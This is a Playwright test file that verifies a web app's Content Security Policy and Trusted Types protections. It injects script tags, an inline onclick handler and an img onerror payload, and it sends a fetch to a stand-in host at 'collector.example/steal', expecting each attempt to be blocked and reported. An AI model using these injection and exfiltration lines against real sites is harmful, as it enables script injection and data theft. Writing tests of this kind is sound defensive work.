import { expect } from '@playwright/test';
import { test } from './fixtures';
import { openProductionDemo, watchViolations } from './pwa_csp_helpers';

/*
 * Markup that got into the production page anyway (through the DOM, as a flaw elsewhere could
 * put it there) does not run, and the browser reports each attempt as a violation of the
 * policy; nor can a script in the page send data to a host of its choosing.
 */

test('an injected script tag and an inline event handler neither run, and each is reported', async ({
  page,
}) => {
  const violations = await watchViolations(page);
  await openProductionDemo(page);
  expect(violations).toEqual([]);

  const attempts = await page.evaluate(() => {
    const ran = window as unknown as { injectedRan?: string[] };
    ran.injectedRan = [];
    const outcome = (attempt: () => void): string => {
      try {
        attempt();
        return 'inserted';
      } catch (error) {
        return error instanceof TypeError ? 'refused' : String(error);
      }
    };
    const script = outcome(() => {
      const element = document.createElement('script');
      element.textContent = 'window.injectedRan.push("script")';
      document.body.append(element);
    });
    // Text added as a node is no way around the check either.
    const scriptNode = outcome(() => {
      const element = document.createElement('script');
      element.append(document.createTextNode('window.injectedRan.push("script node")'));
      document.body.append(element);
    });
    const handler = outcome(() => {
      const button = document.createElement('button');
      button.setAttribute('onclick', 'window.injectedRan.push("handler")');
      document.body.append(button);
      button.click();
    });
    const markup = outcome(() => {
      const box = document.createElement('div');
      box.innerHTML = '<img src="data:," onerror="window.injectedRan.push(\'markup\')">';
      document.body.append(box);
    });
    return { script, scriptNode, handler, markup };
  });

  // Trusted Types turn each assignment away at once; a script element whose text came in by
  // the side door (a text node) is inserted, but the browser never runs it.
  expect(attempts).toEqual({
    script: 'refused',
    scriptNode: 'inserted',
    handler: 'refused',
    markup: 'refused',
  });
  const reported = (sink: string, text: string) =>
    violations.some(
      (v) =>
        v.directive === 'require-trusted-types-for' &&
        v.sample.startsWith(`${sink}|`) &&
        v.sample.includes(text),
    );
  await expect
    .poll(() => [
      reported('HTMLScriptElement textContent', '"script"'),
      reported('Element onclick', '"handler"'),
      reported('Element innerHTML', 'onerror'),
    ])
    .toEqual([true, true, true]);
  // Nothing of it ran, then or later.
  await page.getByRole('tab', { name: 'Setting' }).click();
  await expect(page.getByRole('button', { name: 'Feedback' })).toBeVisible();
  expect(await page.evaluate(() => (window as { injectedRan?: string[] }).injectedRan)).toEqual([]);
});

test('a connection to a host outside the policy is refused and reported', async ({ page }) => {
  const violations = await watchViolations(page);
  await openProductionDemo(page);
  const sent = await page.evaluate(async () => {
    try {
      await fetch('https://collector.example/steal?data=1', { mode: 'no-cors' });
      return 'sent';
    } catch {
      return 'refused';
    }
  });
  expect(sent).toBe('refused');
  await expect
    .poll(() => violations.map((v) => [v.directive, v.blocked]))
    .toContainEqual(['connect-src', 'https://collector.example/steal?data=1']);
});
